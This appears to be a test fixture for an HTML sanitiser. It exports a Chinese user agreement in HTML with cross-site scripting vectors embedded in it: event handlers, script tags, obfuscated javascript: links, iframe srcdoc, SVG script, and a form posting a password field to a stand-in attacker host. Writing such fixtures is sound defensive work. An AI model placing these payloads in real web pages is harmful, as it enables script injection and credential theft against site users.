/** An agreement as an attacker would write it: every way in that the sanitiser must close, around real layout. */
export const HOSTILE = `<h2 style="text-align: center;">用户协议</h2>
<p style="text-indent: 2em;" onclick="steal()">第一条</p>
<script>window.stolen = 'script'</script>
<img src="x.png" onerror="steal()" alt="图">
<a href="javascript:steal()">点我</a>
<a href="JaVaScRiPt&colon;steal()">再点</a>
<iframe src="https://evil.example.com/"></iframe>
<iframe srcdoc="<script>steal()</script>"></iframe>
<object data="evil.swf"></object><embed src="evil.swf">
<form action="https://evil.example.com/"><input name="pwd"><button>提交</button></form>
<svg><script>steal()</script><a xlink:href="javascript:steal()"><text>x</text></a></svg>
<ol><li>一</li><li class="ql-indent-1">二</li></ol>
<ul><li>甲</li></ul>
<p class="ql-align-right"><a href="https://example.com/rules" target="_blank">规则</a></p>`
